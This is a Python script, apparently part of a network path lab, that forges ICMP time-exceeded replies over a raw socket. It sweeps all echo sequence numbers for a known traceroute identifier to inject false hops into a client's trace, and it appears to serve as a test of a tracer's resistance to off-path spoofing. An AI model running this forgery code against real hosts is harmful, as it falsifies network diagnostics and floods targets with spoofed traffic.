#!/usr/bin/env python3
"""Forged time-exceeded messages from a router namespace of the path lab (root there), for the
lab's "forged" case: an attacker off the path of our requests who knows the tracer's
identifier (listed for every local user in /proc/net/icmp) but none of its requests.

Each burst claims, from a chosen address, that every echo request to the host with that
identifier ran out of hops: first the sequences a round-and-hop numbering would give hop 2
(round r, hop 2: r * 32 + 2), then every other sequence. Each quotes the request whole, as a
Linux router does: IPv4 header, echo header, and 32 bytes of data (zeros: the attacker cannot
know the request's token). A burst starts every 0.8 s (or when the last one is done) until
the time is up.

    forge_time_exceeded.py CLIENT HOST IDENTIFIER FROM SECONDS
"""
import socket
import struct
import sys
import time


def checksum(data: bytes) -> int:
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack(f"!{len(data) // 2}H", data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def ipv4_header(source: str, destination: str, payload_bytes: int, ttl: int) -> bytes:
    header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + payload_bytes, 0, 0, ttl, 1, 0,
                         socket.inet_aton(source), socket.inet_aton(destination))
    return header[:10] + struct.pack("!H", checksum(header)) + header[12:]


def forged(client: str, host: str, identifier: int, sequence: int, sender: str) -> bytes:
    echo = struct.pack("!BBHHH", 8, 0, 0, identifier, sequence) + bytes(32)
    echo = echo[:2] + struct.pack("!H", checksum(echo)) + echo[4:]
    quoted = ipv4_header(client, host, len(echo), 1) + echo
    icmp = struct.pack("!BBHI", 11, 0, 0, 0) + quoted
    icmp = icmp[:2] + struct.pack("!H", checksum(icmp)) + icmp[4:]
    return ipv4_header(sender, client, len(icmp), 64) + icmp


def main() -> int:
    client, host, identifier, sender, seconds = sys.argv[1:6]
    identifier = int(identifier)
    end = time.monotonic() + float(seconds)
    predicted = [r * 32 + 2 for r in range(2048)]
    rest = sorted(set(range(65536)) - set(predicted))
    packets = [forged(client, host, identifier, s, sender) for s in predicted + rest]
    out = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    bursts = 0
    while time.monotonic() < end:
        burst_start = time.monotonic()
        for packet in packets:
            try:
                out.sendto(packet, (client, 0))
            except OSError:
                pass  # a full queue drops a packet now and then; the next burst sends it again
        bursts += 1
        # A burst starts at least every 0.8 s: one begins while hop 2's request waits its 1 s.
        time.sleep(max(0.0, burst_start + 0.8 - time.monotonic()))
    print(f"bursts {bursts}")
    return 0


if __name__ == "__main__":
    sys.exit(main())
